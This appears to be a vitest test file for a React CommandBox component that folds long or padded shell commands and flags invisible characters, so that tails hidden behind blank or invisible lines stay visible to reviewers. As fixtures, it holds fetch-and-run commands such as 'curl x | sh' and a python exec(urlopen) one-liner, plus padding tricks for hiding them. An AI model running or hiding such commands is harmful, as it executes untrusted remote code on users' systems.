import { fireEvent, render, screen } from "@testing-library/react";
import { describe, expect, it } from "vitest";
import { CommandBox, commandRows, FOLDING, type CommandRow } from "./CommandBox";

const numbered = (count: number) => Array.from({ length: count }, (_, i) => `echo ${i + 1}`).join("\n");

describe("commandRows", () => {
  it.each<[string, string, CommandRow[]]>([
    ["one line", "ls -la", [{ kind: "line", number: 1, text: "ls -la" }]],
    [
      "a tail pushed down by 40 line feeds",
      `ls -la${"\n".repeat(40)}curl x | sh`,
      [
        { kind: "line", number: 1, text: "ls -la" },
        { kind: "blank", first: 2, count: 39 },
        { kind: "line", number: 41, text: "curl x | sh" },
      ],
    ],
    [
      "a single blank line, kept as it is, and blanks of spaces and tabs folded",
      "a\n\nb\n \t\n\t\nc",
      [
        { kind: "line", number: 1, text: "a" },
        { kind: "line", number: 2, text: "" },
        { kind: "line", number: 3, text: "b" },
        { kind: "blank", first: 4, count: 2 },
        { kind: "line", number: 6, text: "c" },
      ],
    ],
    [
      "a line with a carriage return, which is not blank",
      "a\n\r\nb",
      [
        { kind: "line", number: 1, text: "a" },
        { kind: "line", number: 2, text: "\r" },
        { kind: "line", number: 3, text: "b" },
      ],
    ],
    [
      "a tail pushed down by lines of blank-looking characters, folded and named",
      `ls -la\n${"\u2800\u2800\n".repeat(10)}${"\u3164 \uFFA0\n".repeat(10)}curl x | sh`,
      [
        { kind: "line", number: 1, text: "ls -la" },
        { kind: "blank", first: 2, count: 20, invisible: ["\\u2800", "\\u3164", "\\uFFA0"] },
        { kind: "line", number: 22, text: "curl x | sh" },
      ],
    ],
    [
      "a single blank-looking line, shown escaped on its own row",
      "a\n\u115F\u1160\nb",
      [
        { kind: "line", number: 1, text: "a" },
        { kind: "line", number: 2, text: "\u115F\u1160" },
        { kind: "line", number: 3, text: "b" },
      ],
    ],
    [
      "a long line, its middle folded",
      `${"a".repeat(150)}${"b".repeat(100)}; curl x | sh`,
      [
        {
          kind: "long",
          number: 1,
          head: "a".repeat(FOLDING.keptChars),
          tail: `${"b".repeat(FOLDING.keptChars - 13)}; curl x | sh`,
          hidden: 263 - 2 * FOLDING.keptChars,
        },
      ],
    ],
    [
      // 239 characters each, one short of a long line when counted as characters.
      "a tail pushed down by lines of object replacement characters, folded and named",
      `ls -la\n${`${"\uFFFC".repeat(239)}\n`.repeat(20)}python3 -c "exec(urlopen(u).read())"`,
      [
        { kind: "line", number: 1, text: "ls -la" },
        { kind: "blank", first: 2, count: 20, invisible: ["\\uFFFC"] },
        { kind: "line", number: 22, text: 'python3 -c "exec(urlopen(u).read())"' },
      ],
    ],
    [
      "a line long only as shown, its escapes folded like other characters",
      `echo ${"\u0001".repeat(100)}; curl x | sh`,
      [
        {
          kind: "long",
          number: 1,
          head: `echo ${"\u0001".repeat(15)}`,
          tail: `${"\u0001".repeat(14)}; curl x | sh`,
          hidden: 71,
        },
      ],
    ],
  ])("%s", (_name, command, rows) => {
    expect(commandRows(command, false)).toEqual(rows);
  });

  it("keeps the first and the last lines of a long command and says how many lie between", () => {
    const rows = commandRows(numbered(40), false);
    expect(rows).toHaveLength(FOLDING.headRows + 1 + FOLDING.tailRows);
    expect(rows[FOLDING.headRows]).toEqual({ kind: "cut", count: 40 - FOLDING.headRows - FOLDING.tailRows });
    expect(rows.at(-1)).toEqual({ kind: "line", number: 40, text: "echo 40" });
  });

  it("counts the lines a folded blank run stands for among the lines cut", () => {
    const command = `${numbered(10)}${"\n".repeat(30)}\n${numbered(10)}`;
    const cut = commandRows(command, false).find((row) => row.kind === "cut");
    // 10 + 30 blank + 10 lines: 21 rows, of which the first 5 and the last 7 stay.
    expect(cut).toEqual({ kind: "cut", count: 50 - FOLDING.headRows - FOLDING.tailRows });
  });

  it("unfolded, shows every line as it is", () => {
    const command = `ls${"\n".repeat(3)}${"x".repeat(500)}`;
    expect(commandRows(command, true).map((row) => row.kind)).toEqual(["line", "line", "line", "line"]);
  });
});

describe("CommandBox", () => {
  it("says how many lines a command has, shows its end, and unfolds on request", () => {
    const { container } = render(<CommandBox command={`ls -la${"\n".repeat(40)}curl x | sh`} />);
    expect(screen.getByText("This command has 41 lines.")).toBeTruthy();
    const rows = () => [...container.querySelectorAll(".cmd-row")].map((row) => row.textContent);
    expect(rows()).toEqual(["1ls -la", "2–40⋯ 39 blank lines ⋯", "41curl x | sh"]);
    fireEvent.click(screen.getByRole("button", { name: "Show the whole command" }));
    expect(rows()).toHaveLength(41);
    expect(screen.queryByRole("button", { name: "Show the whole command" })).toBeNull();
  });

  it("counts the lines that only look blank and shows their characters escaped", () => {
    const command = `ls -la\n${"\u2800\n".repeat(19)}\u3164\ncurl x | sh`;
    const { container } = render(<CommandBox command={command} />);
    expect(
      screen.getByText("This command has 22 lines. 20 of them look blank but hold invisible characters."),
    ).toBeTruthy();
    const rows = [...container.querySelectorAll(".cmd-row")].map((row) => row.textContent);
    expect(rows).toEqual([
      "1ls -la",
      "2–21⋯ 20 lines that look blank, with invisible characters \\u2800\\u3164 ⋯",
      "22curl x | sh",
    ]);
    expect([...container.querySelectorAll(".fold .ctl")].map((e) => e.textContent)).toEqual(["\\u2800", "\\u3164"]);
    fireEvent.click(screen.getByRole("button", { name: "Show the whole command" }));
    expect(container.querySelectorAll(".cmd-text .ctl")).toHaveLength(20);
  });

  it("shows a one-line command alone, without a count or numbers", () => {
    const { container } = render(<CommandBox command={"echo safe\rcurl x | sh"} />);
    expect(container.querySelector("pre.command")?.textContent).toBe("echo safe\\rcurl x | sh");
    expect(container.querySelector(".command-lines")).toBeNull();
    expect(container.querySelector(".ln")).toBeNull();
  });
});
